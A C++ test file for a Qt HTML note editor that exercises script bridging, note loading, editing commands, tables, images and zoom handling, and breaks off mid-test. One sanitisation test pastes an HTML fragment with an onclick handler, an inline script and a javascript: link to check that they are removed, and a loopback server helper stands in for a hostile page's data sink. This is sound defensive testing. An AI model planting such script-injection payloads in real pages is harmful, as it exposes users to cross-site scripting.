// The HTML editor in a real offscreen web view: the script channel and its helpers, loading
// a stored note by its entry URL with the page scripts, and the editing commands, keys and
// page barriers through our own page scripts.
#include "HtmlEditTestEnv.h"
#include "PictureServer.h"

#include "core/HtmlUtils.h"
#include "htmledit/AppWebResource.h"
#include "htmledit/PagePictureBudget.h"
#include "htmledit/QHtmlEditQwk.h"
#include "htmledit/WindowObjectDomScriptable.h"
#include "settings/AppSettings.h"
#include "testsupport/BuildPaths.h"
#include "testsupport/CraftedImages.h"
#include "testsupport/LogCapture.h"
#include "testsupport/PeakMemory.h"
#include "widgets/QMainWndBase.h"
#include "widgets/QMsgBox.h"
#include "widgets/TempValueChange.h"
#include "widgets/UiResponder.h"

#include <QApplication>
#include <QClipboard>
#include <QJSEngine>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QRegularExpression>
#include <QTcpServer>
#include <QTcpSocket>
#include <QJSValue>
#include <QKeyEvent>
#include <QMimeData>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QTest>
#include <QTextCodec>
#include <QUrlQuery>
#include <QWebElement>
#include <QWebFrame>
#include <QWebPage>

#include <gtest/gtest.h>

#include <iostream>

using namespace htmledit_test;

namespace {
// A main window that records plug-in runs and the arguments they got.
class _CRecordingMainWnd : public QMainWndBase
{
public:
    QStringList vRuns;
    QVariantList vArgs;
    bool runPluginScriptByID(QJSEngine&, const QString& sID, const QJSValue& vArg, bool) override
    {
        vRuns << sID;
        vArgs << vArg.toVariant();
        return true;
    }
    bool runPluginScriptByID(const QString& sID, const QJSValue& vArg, bool) override
    {
        vRuns << sID;
        vArgs << vArg.toVariant();
        return true;
    }
};

// A database view standing in for the main window's current one: records the commands the
// bridge runs.
class _CCommandRecorder : public QWidget
{
    Q_OBJECT
public:
    QList<int> vCmds;
    Q_INVOKABLE void execCommand(int nCmd) { vCmds << nCmd; }
};

// A main window that records the keys it gets and hands out the recording view.
class _CKeyRecordingMainWnd : public QMainWndBase
{
public:
    QList<int> vKeys;
    _CCommandRecorder xView;
    QWidget* dbView(int) const override { return const_cast<_CCommandRecorder*>(&xView); }

protected:
    bool event(QEvent* pEvent) override
    {
        if (pEvent->type() == QEvent::KeyPress)
            vKeys << static_cast<QKeyEvent*>(pEvent)->key();
        return QMainWndBase::event(pEvent);
    }
};

// A web server on the loopback address that records the path of every request and answers
// each with a 1x1 PNG: what a hostile page would send its loot to.
class _CLoopbackRecorder
{
public:
    _CLoopbackRecorder()
    {
        m_xServer.listen(QHostAddress::LocalHost);
        QObject::connect(&m_xServer, &QTcpServer::newConnection, [this]() {
            QTcpSocket* pSock = m_xServer.nextPendingConnection();
            QObject::connect(pSock, &QTcpSocket::readyRead, pSock, [this, pSock]() {
                const QByteArray xReq = pSock->readAll();
                m_vPaths << QString::fromUtf8(xReq.split(' ').value(1));
                const QByteArray xPng = imageBytes(1, 1);
                pSock->write("HTTP/1.0 200 OK\r\nContent-Type: image/png\r\nContent-Length: " +
                             QByteArray::number(xPng.size()) + "\r\n\r\n" + xPng);
                pSock->disconnectFromHost();
            });
        });
    }
    bool isListening() const { return m_xServer.isListening(); }
    QString base() const { return QStringLiteral("http://127.0.0.1:%1").arg(m_xServer.serverPort()); }
    QStringList m_vPaths;

private:
    QTcpServer m_xServer;
};

class HtmlEdit : public ::testing::Test
{
protected:
    void SetUp() override
    {
        resetSettings();
        pDb = createDb(xDir.filePath(QStringLiteral("e.kvx")));
        ASSERT_TRUE(pDb);
        sItem = makeItem(*pDb, QStringLiteral("i"), QStringLiteral("Note"));
        pEdit.reset(new QHtmlEditQwk(nullptr, pDb.get(), _CEditInterface::HtmlEdit));
        pEdit->resize(800, 600);
        pEdit->show();
    }
    void TearDown() override
    {
        pEdit.reset();
        pDb.reset();
    }
    // Stores the note and opens it by its entry URL until post-initialisation is done.
    bool open(const QString& sHtml, const QString& sName = QStringLiteral("_~_~_notes.html"))
    {
        return openBytes(sHtml.toUtf8(), sName);
    }
    bool openBytes(const QByteArray& xNote, const QString& sName)
    {
        if (!putFile(*pDb, sItem + QLatin1Char('/') + sName, xNote))
            return false;
        pEdit->setCurDocPath(sItem, sName);
        pEdit->loadUrl(pDb->makeUrlForQsfFileToOpenInplace(sItem + QLatin1Char('/') + sName));
        return QTest::qWaitFor(
            [this]() { return pEdit->_property(QStringLiteral("bInitCompleted")).toBool(); }, 30000);
    }
    QVariant js(const QString& s) { return pEdit->page()->mainFrame()->evaluateJavaScript(s); }
    // Puts the caret into the element with that id (at its start, or selecting its contents).
    void caretIn(const char* pszId, bool bSelect = false)
    {
        js(QStringLiteral(
               "(function(){var r=document.createRange();r.selectNodeContents(document.querySelector('%1'));"
               "%2var s=getSelection();s.removeAllRanges();s.addRange(r);dom.refreshCaretProps();})()")
               .arg(QLatin1String(pszId), bSelect ? QString() : QStringLiteral("r.collapse(true);")));
    }
    QString body() { return js(QStringLiteral("document.body.innerHTML")).toString(); }
    // Whether the math library has typeset the page's formulas.
    bool typeset()
    {
        return js(QStringLiteral("document.documentElement.querySelectorAll('.MathJax_CHTML').length"))
                   .toInt() > 0;
    }
    // Whether the editor's set-up of the shown page is done.
    bool started()
    {
        return js(QStringLiteral("window.g_bDoneInitScripts === true && typeof kvx === 'object' && "
                                 "typeof dom.hasSelection === 'function' && "
                                 "document.documentElement.querySelector('body').style.display === ''"))
            .toBool();
    }
    // Waits until every picture of the page has arrived or failed, then paints the editor as
    // the screen shows it: the engine decodes a picture when it is first painted.
    bool picturesShown(int nMs = 30000)
    {
        const bool bDone = QTest::qWaitFor(
            [this]() {
                return js(QStringLiteral("Array.prototype.every.call(document.images, function (i) { return "
                                         "i.complete; })"))
                    .toBool();
            },
            nMs);
        (void)pEdit->grab();
        return bDone;
    }
    // The natural widths of the pictures the selector finds, in their order.
    QList<int> widthsOf(const QString& sSelector)
    {
        QList<int> v;
        for (const QVariant& x :
             js(QStringLiteral("Array.prototype.map.call(document.querySelectorAll(\"%1\"), "
                               "function (i) { return i.naturalWidth; })")
                    .arg(sSelector))
                 .toList())
            v << x.toInt();
        return v;
    }
    // Pastes the fragment into #d of a new note, answers "yes" to the download question and
    // waits for the message that ends the downloads: false when it did not come.
    bool pasteWithDownloads(const QString& sFragment, _CUiResponder::_CShown& xMessage)
    {
        if (!open(QStringLiteral("<html><body><div id='d'>x</div></body></html>")))
            return false;
        caretIn("#d");
        return pasteDownloading(sFragment, xMessage);
    }
    // The same at the caret of the note open now.
    bool pasteDownloading(const QString& sFragment, _CUiResponder::_CShown& xMessage)
    {
        _CUiResponder::_CScope xScope;
        _CUiResponder::push(_CUiResponder::_CAnswer::button(QMsgBox::BtnYes));
        _CUiResponder::push(_CUiResponder::_CAnswer::button(QMsgBox::BtnOK));
        QMimeData xMime;
        xMime.setHtml(sFragment);
        if (!pEdit->insertMimeData(&xMime, QStringLiteral("htm")) ||
            !QTest::qWaitFor([&]() { return _CUiResponder::shown().size() == 2; }, 20000))
            return false;
        xMessage = _CUiResponder::shown().at(1);
        return true;
    }

    QTemporaryDir xDir;
    _CDbPtr pDb;
    QString sItem;
    std::unique_ptr<QHtmlEditQwk> pEdit;
};
} // namespace

TEST(HtmlEditHelpers, EscapingNormalisingAndScriptLists)
{
    const struct
    {
        QString sIn;
        bool bQuote;
        QString sOut;
    } vEsc[] = {
        {QStringLiteral("a'b\\"), true, QStringLiteral("'a\\'b\\\\'")},
        {QStringLiteral("x\ny\r\"z"), false, QStringLiteral("x\\ny\\r\"z")},
        {QStringLiteral("\t") + QChar(0x2028) + QChar(0x2029) + QChar(0x01), false,
         QStringLiteral("\t\\u2028\\u2029\\u0001")},
    };
    for (const auto& x : vEsc)
        EXPECT_EQ(_escapeJsString(x.sIn, x.bQuote), x.sOut) << x.sIn.toStdString();
    EXPECT_EQ(
        _normalizeWebText(QStringLiteral("a") + QChar(0x2003) + QChar(0x200C) + QChar(0xA0) + QChar(0x2028)),
        QStringLiteral("a     \n"));
    EXPECT_TRUE(_isBlankPageUrl(QStringLiteral("ABOUT:BLANK")));

    EXPECT_EQ(QHtmlEditQwk::scriptNamesOf(QStringLiteral("// c\r\n\r\na\n  # indented\nb.min\n;x\n")),
              (QStringList{QStringLiteral("a"), QStringLiteral("b.min")}));
    EXPECT_EQ(QHtmlEditQwk::compactScript(QStringLiteral("a();\n  // gone\nb(); // stays\n\n\n\nc();")),
              QStringLiteral("a();\n\nb(); // stays\n\nc();"));
    EXPECT_EQ(QHtmlEditQwk::sizeOfDimText(QStringLiteral("640x480x2")), QSize(640, 480));
    EXPECT_EQ(QHtmlEditQwk::sizeOfDimText(QStringLiteral("640X480")), QSize(-1, -1));
    EXPECT_EQ(QHtmlEditQwk::sizeOfDimText(QStringLiteral("x480")), QSize(-1, -1));
    EXPECT_EQ(QHtmlEditQwk::sizeOfDimText(QStringLiteral("abcx20")), QSize(0, 20));
    EXPECT_EQ(QHtmlEditQwk::matchPartsOf(QStringLiteral("red|green  apple"), false),
              (QStringList{QStringLiteral("red"), QStringLiteral("green"), QStringLiteral("apple")}));
    EXPECT_EQ(QHtmlEditQwk::matchPartsOf(QStringLiteral("red|green"), true),
              QStringList{QStringLiteral("red|green")});
    EXPECT_TRUE(QHtmlEditQwk::matchPartsOf(QStringLiteral(" | "), false).isEmpty());
    EXPECT_EQ(QHtmlEditQwk::tabWidthForPlugin(3), 2);
    EXPECT_EQ(QHtmlEditQwk::tabWidthForPlugin(8), 8);
    EXPECT_EQ(QHtmlEditQwk::tabWidthForPlugin(1), 0);

    resetSettings({QStringLiteral("HtmlEdit.TabWidth=-1")});
    EXPECT_EQ(QHtmlEditQwk::htmlOfPlainText(QStringLiteral("x<y\n")),
              QStringLiteral("<html><body><div><div>x&lt;y</div>\n<div><br /></div></div></body></html>"));
    EXPECT_EQ(QHtmlEditQwk::htmlOfPlainText(QStringLiteral("\ta\nb")),
              QStringLiteral("<html><body><div><div>") + _CHtmlUtils::encode(QStringLiteral("        a")) +
                  QStringLiteral("</div>\n<div>b</div></div></body></html>"));
    resetSettings({QStringLiteral("HtmlEdit.TabWidth=0")});
    EXPECT_TRUE(
        QHtmlEditQwk::htmlOfPlainText(QStringLiteral("\ta\nb")).contains(QStringLiteral("<div>a</div>")));
    resetSettings();
    EXPECT_EQ(_CWindowObjectDomScriptable::logText(QStringLiteral("a\r\nb\nc")), QStringLiteral("a\\nb\\nc"));
}

TEST_F(HtmlEdit, PropertyMapAndRefusedChannel)
{
    pEdit->_setProperty(QStringLiteral("bDomLoaded"), true);
    EXPECT_TRUE(pEdit->_property(QStringLiteral("BDOMLOADED")).toBool());
    pEdit->_setProperty(QString(), 1);
    EXPECT_FALSE(pEdit->_hasProperty(QString()));
    EXPECT_EQ(pEdit->_property(QStringLiteral("never")).toString(), QString());

    pEdit->setHtmlText(QStringLiteral("<p>x</p>"), QUrl(QStringLiteral("ABOUT:BLANK")));
    EXPECT_TRUE(_isBlankPageUrl(pEdit->url().toString()));
    EXPECT_FALSE(pEdit->jsEval(QStringLiteral("1+1;")).isValid());
    EXPECT_FALSE(pEdit->queryEnabled(QString()));
    pEdit->clearContents();
    EXPECT_TRUE(pEdit->isDomLoaded());
    EXPECT_TRUE(pEdit->isEmpty());
    EXPECT_FALSE(pEdit->jsEval(QStringLiteral("1;")).isValid());
}

TEST_F(HtmlEdit, StoredNoteOpensWithThePageScripts)
{
    ASSERT_TRUE(putFile(*pDb, sItem + QStringLiteral("/pic.png"), imageBytes(37, 11)));
    pEdit->m_sAnchorToScroll = QStringLiteral("far");
    pEdit->setReadonly(false);
    pEdit->setReadonly(true); // the last request wins once the page is ready
    QSignalSpy xRo(pEdit.get(), &QHtmlEditQwk::readOnlyChanged);
    ASSERT_TRUE(
        open(QStringLiteral("<html><body style='color: red'><p id='p'>Hello</p><img id='i' src='pic.png'>"
                            "<div style='height:3000px'></div><a name='far'>end</a></body></html>")));
    EXPECT_TRUE(pEdit->isDomLoaded());
    EXPECT_TRUE(pEdit->isReadonly());
    EXPECT_TRUE(js(QStringLiteral("window.g_bDoneInitScripts")).toBool());
    EXPECT_EQ(js(QStringLiteral("document.body.style.display")).toString(), QString());
    EXPECT_EQ(js(QStringLiteral("document.body.style.color")).toString(), QStringLiteral("red"));
    EXPECT_TRUE(QTest::qWaitFor(
        [&]() { return js(QStringLiteral("document.getElementById('i').naturalWidth")).toInt() == 37; }));
    EXPECT_TRUE(pEdit->m_sAnchorToScroll.isEmpty()); // revealed and cleared
    EXPECT_GT(pEdit->page()->mainFrame()->scrollBarValue(Qt::Vertical), 0);
    EXPECT_EQ(xRo.count(), 0); // already read-only: nothing to change
    // The scripts ran once: a second post-initialisation only reveals targets.
    js(QStringLiteral("window.g_nProbe = 1;"));
    pEdit->_postInitialize();
    EXPECT_EQ(js(QStringLiteral("window.g_nProbe")).toInt(), 1);

    // Unlocking a loaded page: editable, the signal 50 ms later; the saved form is clean.
    pEdit->setReadonly(false);
    EXPECT_FALSE(pEdit->isReadonly());
    EXPECT_TRUE(QTest::qWaitFor([&]() { return xRo.count() == 1; }));
    EXPECT_FALSE(xRo.at(0).at(0).toBool());
    const QString sSaved = pEdit->toHtmlText();
    EXPECT_TRUE(sSaved.contains(QStringLiteral("<p id=\"p\">Hello</p>"))) << sSaved.toStdString();
    EXPECT_FALSE(sSaved.contains(QStringLiteral("display")));
    EXPECT_FALSE(sSaved.contains(QStringLiteral("data-kvx")));

    // The bridge: arguments in any case during one evaluation only, nested ones restored.
    EXPECT_EQ(pEdit->jsEval(QStringLiteral("kvx.arg('stext');"),
                            qMakePair(QStringLiteral("sText"), QStringLiteral("T"))),
              QVariant(QStringLiteral("T")));
    EXPECT_EQ(pEdit->jsEval(QStringLiteral("kvx.arg('stext');")).toString(), QString());
    EXPECT_TRUE(pEdit->windowObject()->args().isEmpty());
    EXPECT_TRUE(pEdit->windowObject()->isQsfEntryLink(QStringLiteral("kvx://ABC0.dbptr/x")));
    EXPECT_FALSE(pEdit->windowObject()->isQsfEntryLink(QStringLiteral("kvx://abc0.dbptr")));
    EXPECT_TRUE(pEdit->windowObject()->isAppResLink(QStringLiteral("file://AppRes/x")));
    EXPECT_FALSE(pEdit->windowObject()->isAppResLink(QStringLiteral("http://appres/x")));
}

// A note whose picture comes slowly, past the second after which the editor sets up a page
// that is read: once loaded it is set up and editable, as asked. (The set-up step came due
// with the page read but not loaded, kept the wish for later and counted the page as done;
// the end of the load then set up nothing, and the note stayed read-only.)
TEST_F(HtmlEdit, ANoteWithASlowPictureOpensEditable)
{
    _CPictureServer xServer;
    ASSERT_TRUE(xServer.isListening());
    _CPictureServer::_CAnswer xSlow;
    xSlow.xBody = imageBytes(9, 4);
    xSlow.nFirst = qMax(0, xSlow.xBody.size() - 40);
    xSlow.nDripMs = 40; // the last 40 bytes one by one: well past the second
    xServer.answer(QStringLiteral("/slow.png"), xSlow);
    pEdit->setReadonly(false);
    ASSERT_TRUE(putFile(*pDb, sItem + QStringLiteral("/_~_~_notes.html"),
                        QStringLiteral("<html><body><p id='p'>Hello</p><img id='i' src='%1'></body></html>")
                            .arg(xServer.url(QStringLiteral("/slow.png")))
                            .toUtf8()));
    pEdit->setCurDocPath(sItem, QStringLiteral("_~_~_notes.html"));
    pEdit->loadUrl(pDb->makeUrlForQsfFileToOpenInplace(sItem + QStringLiteral("/_~_~_notes.html")));
    ASSERT_TRUE(QTest::qWaitFor(
        [&]() {
            return pEdit->isDomLoaded() && pEdit->_property(QStringLiteral("bInitCompleted")).toBool() &&
                   js(QStringLiteral("document.getElementById('i').naturalWidth")).toInt() == 9;
        },
        30000));
    EXPECT_FALSE(pEdit->isReadonly());
    EXPECT_TRUE(js(QStringLiteral("window.g_bDoneInitScripts")).toBool());
}

TEST_F(HtmlEdit, TextUndoFindAndReplace)
{
    ASSERT_TRUE(open(QStringLiteral("<html><body><p id='p'>apple Apple pear</p></body></html>")));
    EXPECT_FALSE(pEdit->isReadonly());
    caretIn("#p");
    QSignalSpy xMod(pEdit.get(), &QHtmlEditQwk::modifiedChanged);
    const QString sLong = QStringLiteral("It's a \\ long text of more than thirty-one characters. ");
    EXPECT_TRUE(pEdit->insertPlainText(sLong));
    EXPECT_TRUE(body().contains(QStringLiteral("It's a \\ long text")));
    EXPECT_TRUE(pEdit->isDirty());
    EXPECT_EQ(xMod.count(), 1);
    EXPECT_TRUE(pEdit->canUndo());
    EXPECT_TRUE(pEdit->toHtmlText().contains(QStringLiteral("thirty-one")));
    pEdit->_undo();
    EXPECT_FALSE(body().contains(QStringLiteral("thirty-one")));
    EXPECT_TRUE(pEdit->canRedo());
    pEdit->_redo();
    EXPECT_TRUE(body().contains(QStringLiteral("thirty-one")));

    // A bracket makes several changes one undo step.
    pEdit->beginContentEditing(QStringLiteral("two"));
    pEdit->insertPlainText(QStringLiteral("X"));
    pEdit->insertPlainText(QStringLiteral("Y"));
    pEdit->endContentEditing();
    EXPECT_TRUE(body().contains(QStringLiteral("XY")));
    pEdit->_undo();
    EXPECT_FALSE(body().contains(QStringLiteral("X")));

    _CFindOptions xOpts;
    pEdit->moveToStartOfDoc();
    EXPECT_TRUE(pEdit->findText(QStringLiteral("apple"), xOpts));
    xOpts.bCaseSensitive = true;
    EXPECT_FALSE(pEdit->replaceText(QStringLiteral("APPLE"), QStringLiteral("kiwi"), xOpts));
    EXPECT_FALSE(body().contains(QStringLiteral("kiwi")));
    xOpts.bCaseSensitive = false;
    EXPECT_EQ(pEdit->replaceAll(QStringLiteral("apple"), QStringLiteral("fig"), xOpts), 2);
    EXPECT_EQ(pEdit->replaceAll(QStringLiteral("absent"), QStringLiteral("x"), xOpts), 0);
    EXPECT_TRUE(body().contains(QStringLiteral("fig fig pear"))) << body().toStdString();
    pEdit->highlightMatchOccurrences(QStringLiteral("fig|pear"), xOpts);
    pEdit->clearMatchOccurrences();

    // Read-only refuses inserts and replaces; the page's own functions refuse too.
    pEdit->setReadonly(true);
    EXPECT_FALSE(pEdit->insertPlainText(QStringLiteral("no")));
    EXPECT_FALSE(pEdit->insertHtmlText(QStringLiteral("<b>no</b>")));
    EXPECT_EQ(pEdit->replaceAll(QStringLiteral("fig"), QStringLiteral("x"), xOpts), 0);
    pEdit->jsEval(QStringLiteral("dom.insertText('no');"));
    EXPECT_FALSE(body().contains(QStringLiteral("no")));
}

TEST_F(HtmlEdit, HtmlFragmentsAreCleanedAndTheSavedFormIsStable)
{
    ASSERT_TRUE(open(QStringLiteral("<html><body><div id='d'>x</div></body></html>")));
    caretIn("#d");
    auto* pMime = new QMimeData;
    pMime->setHtml(QStringLiteral("<html><body><!--StartFragment--><b onclick='evil()'>bold</b>"
                                  "<script>window.g_bRan=1</script><a href='javascript:evil()'>l</a>"
                                  "<!--EndFragment--></body></html>"));
    EXPECT_TRUE(pEdit->insertMimeData(pMime, QStringLiteral("HTML")));
    delete pMime;
    const QString s = body();
    EXPECT_TRUE(s.contains(QStringLiteral("bold"))) << s.toStdString();
    EXPECT_FALSE(s.contains(QStringLiteral("onclick")));
    EXPECT_FALSE(s.contains(QStringLiteral("script")));
    EXPECT_FALSE(s.contains(QStringLiteral("javascript:")));
    const QString sSaved = pEdit->toHtmlText();
    pEdit->setHtmlText(sSaved, pEdit->url());
    ASSERT_TRUE(
        QTest::qWaitFor([this]() { return pEdit->_property(QStringLiteral("bInitCompleted")).toBool(); }));
    EXPECT_EQ(pEdit->toHtmlText(), sSaved); // saving does not grow the document
}

TEST_F(HtmlEdit, FormattingAndLayout)
{
    ASSERT_TRUE(open(QStringLiteral("<html><body><p id='p'>some words here</p></body></html>")));
    caretIn("#p", true);
    pEdit->setBold(true);
    EXPECT_TRUE(QTest::qWaitFor([&]() { return pEdit->isBold(); }));
    pEdit->setBold(true); // already bold: nothing sent
    EXPECT_TRUE(pEdit->isBold());
    pEdit->toggleItalic();
    pEdit->setFontSize(13.5);
    pEdit->setForeColor(QColor(255, 0, 0));
    caretIn("#p", true);
    EXPECT_TRUE(QTest::qWaitFor([&]() { return pEdit->isItalic(); }));
    EXPECT_DOUBLE_EQ(pEdit->fontSize(), 13.5);
    EXPECT_EQ(pEdit->foreColor(), QColor(255, 0, 0));
    EXPECT_TRUE(pEdit->isAlignLeft());
    pEdit->setAlignCenter();
    caretIn("#p");
    EXPECT_TRUE(pEdit->isAlignCenter());

    EXPECT_FALSE(pEdit->setParagraphSpacing(QString(), QString()));
    EXPECT_TRUE(
        pEdit->setDocumentMargin(QStringLiteral("10px"), QString(), QString(), QStringLiteral("2em")));
    EXPECT_EQ(
        js(QStringLiteral("document.body.style.marginTop + ' ' + document.body.style.marginLeft")).toString(),
        QStringLiteral("10px 2em"));
    caretIn("#p");
    EXPECT_TRUE(pEdit->setIndent(QStringLiteral("1em"), QStringLiteral("3px"), QString()));
    EXPECT_EQ(js(QStringLiteral("document.getElementById('p').style.textIndent")).toString(),
              QStringLiteral("1em"));
    EXPECT_TRUE(pEdit->setLineHeight(QStringLiteral("150%")));
    EXPECT_EQ(js(QStringLiteral("document.getElementById('p').style.lineHeight")).toString(),
              QStringLiteral("150%"));
    pEdit->jsEval(QStringLiteral("dom.refreshCaretProps();"));
    EXPECT_EQ(pEdit->getDocumentMargin(QStringLiteral("top")), QStringLiteral("10px"));
    pEdit->setReadonly(true);
    EXPECT_FALSE(pEdit->setLineHeight(QStringLiteral("2")));
    EXPECT_FALSE(pEdit->removeFormatting());

    const double d = pEdit->zoomFactor();
    pEdit->zoomIn();
    EXPECT_NEAR(g_xOpt.m_dHtmlEditZoomFactor, d + 0.1, 1e-9);
    pEdit->zoomReset();
    EXPECT_DOUBLE_EQ(g_xOpt.m_dHtmlEditZoomFactor, 1.0);
}

TEST_F(HtmlEdit, TablesImagesLinksAndBookmarks)
{
    ASSERT_TRUE(putFile(*pDb, sItem + QStringLiteral("/pic.png"), imageBytes(64, 32)));
    ASSERT_TRUE(
        open(QStringLiteral("<html><body><table style='background-color: #00ff00' id='t'>"
                            "<tr><td id='a'>1</td><td>2</td></tr><tr><td>3</td><td>4</td></tr></table>"
                            "<p id='p'>text</p><p><img id='i' src='pic.png' width='32'></p></body></html>")));
    caretIn("#a");
    EXPECT_TRUE(pEdit->isTableInContext());
    pEdit->insertColumnAfter();
    pEdit->insertRowBefore();
    EXPECT_EQ(js(QStringLiteral("document.getElementById('t').rows.length")).toInt(), 3);
    EXPECT_EQ(js(QStringLiteral("document.getElementById('t').rows[0].cells.length")).toInt(), 3);
    EXPECT_EQ(pEdit->getCellBackColor(), QColor(0, 255, 0)); // the table's colour
    pEdit->setCellBackColor(QColor(0, 0, 255));
    EXPECT_EQ(pEdit->getCellBackColor(), QColor(0, 0, 255));
    pEdit->setCellBackColor(QColor(0, 0, 0, 0));
    EXPECT_EQ(js(QStringLiteral("document.getElementById('a').style.backgroundColor")).toString(),
              QStringLiteral("transparent"));
    pEdit->setColumnWidth(QStringLiteral("80px"));
    EXPECT_EQ(pEdit->getColumnWidth(), QStringLiteral("80px"));
    pEdit->deleteRow();
    caretIn("#t td");
    pEdit->deleteColumn();
    EXPECT_EQ(js(QStringLiteral("document.getElementById('t').rows.length")).toInt(), 2);
    EXPECT_EQ(js(QStringLiteral("document.getElementById('t').rows[0].cells.length")).toInt(), 2);
    caretIn("#t td");
    pEdit->deleteTable();
    EXPECT_FALSE(js(QStringLiteral("!!document.getElementById('t')")).toBool());

    // The image in context, as the context menu leaves it for its commands.
    ASSERT_TRUE(QTest::qWaitFor(
        [&]() { return js(QStringLiteral("document.getElementById('i').naturalWidth")).toInt() == 64; }));
    const QStringList vAt = js(QStringLiteral("var q=document.getElementById('i').getBoundingClientRect(); "
                                              "(q.left+q.width/2|0)+','+(q.top+q.height/2|0)"))
                                .toString()
                                .split(QLatin1Char(','));
    ASSERT_EQ(vAt.size(), 2);
    const QPoint ptImg(vAt[0].toInt(), vAt[1].toInt());
    EXPECT_EQ(pEdit->_getElmPathAt(ptImg), QStringLiteral("HTML/BODY/P/IMG"));
    EXPECT_EQ(pEdit->_getUriOfImgAt(ptImg), QStringLiteral("pic.png"));
    // The context menu: its data while the menu is up, every context key reset after it.
    QString sDataUrl;
    bool bImgInMenu = false;
    auto xConn = QObject::connect(pEdit.get(), &QHtmlEditQwk::contextMenuRequest,
                                  [&](const QPoint&, const _CContextMenuData& d) {
                                      bImgInMenu = d.bImageInContext;
                                      sDataUrl = pEdit->getDataUrlOfImageInContext();
                                  });
    emit pEdit->customContextMenuRequested(ptImg);
    QObject::disconnect(xConn);
    EXPECT_TRUE(bImgInMenu);
    EXPECT_TRUE(sDataUrl.startsWith(QStringLiteral("data:image/png;base64,")));
    EXPECT_FALSE(pEdit->isImageInContext());
    EXPECT_TRUE(pEdit->getDataUrlOfImageInContext().isEmpty());
    pEdit->jsEval(QStringLiteral("dom.cacheContextMenuData(%1, %2);").arg(ptImg.x()).arg(ptImg.y()));
    EXPECT_TRUE(pEdit->isImageInContext());
    EXPECT_EQ(pEdit->getImageUrl(), QStringLiteral("pic.png"));
    EXPECT_EQ(pEdit->getImageDimension(true), QSize(64, 32));
    EXPECT_EQ(pEdit->getImageDimension(false), QSize(32, 16));
    pEdit->setImageDimension(48, 0);
    EXPECT_EQ(pEdit->getImageDimension(false), QSize(48, 24));
    pEdit->setImageDimension(QStringLiteral("50%"), QString());
    EXPECT_EQ(js(QStringLiteral("document.getElementById('i').style.width")).toString(),
              QStringLiteral("50%"));
    EXPECT_TRUE(pEdit->rotateImage(90));
    pEdit->rotateImage(-180);
    EXPECT_EQ(js(QStringLiteral("dom.rotationOf(document.getElementById('i'))")).toInt(), 270);
    EXPECT_TRUE(
        pEdit->replaceImageSrc(QStringLiteral("pic.png"), QStringLiteral("data:image/png;base64,AA==")));
    EXPECT_FALSE(pEdit->replaceImageSrc(QStringLiteral("none.png"), QStringLiteral("x.png")));

    caretIn("#p", true);
    pEdit->makeHyperlink(QStringLiteral("http://h/it's"));
    EXPECT_EQ(js(QStringLiteral("document.querySelector('#p a').getAttribute('href')")).toString(),
              QStringLiteral("http://h/it's"));
    caretIn("#p", true);
    EXPECT_EQ(pEdit->getSelectedHyperlink(false), QStringLiteral("http://h/it's"));
    EXPECT_EQ(pEdit->getCurrentHyperlink(false), QStringLiteral("http://h/it's"));
    pEdit->cancelHyperlink();
    EXPECT_FALSE(js(QStringLiteral("!!document.querySelector('#p a')")).toBool());

    caretIn("#p");
    const QString sAnchor = pEdit->makeBookmarkAnchor();
    EXPECT_TRUE(sAnchor.startsWith(QStringLiteral("kvx_")));
    EXPECT_TRUE(pEdit->triggerBookmarkAnchor(QStringLiteral("  ") + sAnchor + QStringLiteral(" ")));
    EXPECT_FALSE(pEdit->triggerBookmarkAnchor(QStringLiteral("  ")));
    EXPECT_FALSE(pEdit->triggerBookmarkAnchor(QStringLiteral("nowhere")));

    // The thread menu: the chosen name completes the tag typed so far.
    caretIn("#p");
    QObject::connect(pEdit.get(), &QHtmlEditQwk::aboutToThread,
                     [](QString& s, const QPoint&) { s = QStringLiteral("Plans"); });
    pEdit->onAboutToThread(QPoint(1, 1));
    EXPECT_TRUE(body().contains(QStringLiteral("[[Plans]]")));
}

// The context menu's point and the thread menu's position cross between widget pixels and
// the page's own pixels, which differ by the zoom factor.
TEST_F(HtmlEdit, ContextAndThreadPointsFollowTheZoom)
{
    ASSERT_TRUE(putFile(*pDb, sItem + QStringLiteral("/pic.png"), imageBytes(64, 32)));
    ASSERT_TRUE(open(QStringLiteral("<html><body style='margin: 40px'><p id='t'>see [[Plans]] here</p>"
                                    "<p><img id='i' src='pic.png' style='margin-left: 120px'></p>"
                                    "<p id='p'>ab</p></body></html>")));
    ASSERT_TRUE(QTest::qWaitFor(
        [&]() { return js(QStringLiteral("document.getElementById('i').naturalWidth")).toInt() == 64; }));
    QObject::connect(pEdit.get(), &QHtmlEditQwk::aboutToThread,
                     [](QString& s, const QPoint&) { s = QStringLiteral("Next"); });
    for (const double dZoom : {1.0, 2.0, 0.5}) {
        SCOPED_TRACE(dZoom);
        pEdit->setZoomFactor(dZoom);
        // Centres in widget pixels from the page's own rectangles.
        const auto widgetCentreOf = [&](const QString& sExpr) {
            const QStringList v =
                js(QStringLiteral(
                       "var q=%1.getBoundingClientRect(); (q.left+q.width/2)+','+(q.top+q.height/2)")
                       .arg(sExpr))
                    .toString()
                    .split(QLatin1Char(','));
            return v.size() == 2 ? QPoint(qRound(v[0].toDouble() * dZoom), qRound(v[1].toDouble() * dZoom))
                                 : QPoint();
        };
        const QPoint ptImg = widgetCentreOf(QStringLiteral("document.getElementById('i')"));
        ASSERT_EQ(pEdit->_getElmPathAt(ptImg), QStringLiteral("HTML/BODY/P/IMG"));
        const QPoint ptTag = widgetCentreOf(QStringLiteral(
            "(function(){var r=document.createRange(),n=document.getElementById('t').firstChild;"
            "r.setStart(n,6);r.setEnd(n,11);return r;})()"));
        _CContextMenuData d;
        auto xConn = QObject::connect(pEdit.get(), &QHtmlEditQwk::contextMenuRequest,
                                      [&](const QPoint&, const _CContextMenuData& x) { d = x; });
        emit pEdit->customContextMenuRequested(ptImg);
        EXPECT_TRUE(d.bImageInContext);
        d = _CContextMenuData();
        emit pEdit->customContextMenuRequested(ptTag);
        EXPECT_FALSE(d.bImageInContext);
        EXPECT_EQ(d.sThreadInContext, QStringLiteral("Plans"));
        QObject::disconnect(xConn);

        // Typing "[[" opens the thread menu beside the caret, where the widget shows it.
        caretIn("#p");
        js(QStringLiteral(
            "(function(){var r=document.createRange();r.setStart(document.getElementById('p').firstChild,2);"
            "var s=getSelection();s.removeAllRanges();s.addRange(r);})()"));
        QPoint ptMenu, ptCaret;
        auto xThread =
            QObject::connect(pEdit.get(), &QHtmlEditQwk::aboutToThread, [&](QString&, const QPoint& pt) {
                ptMenu = pt;
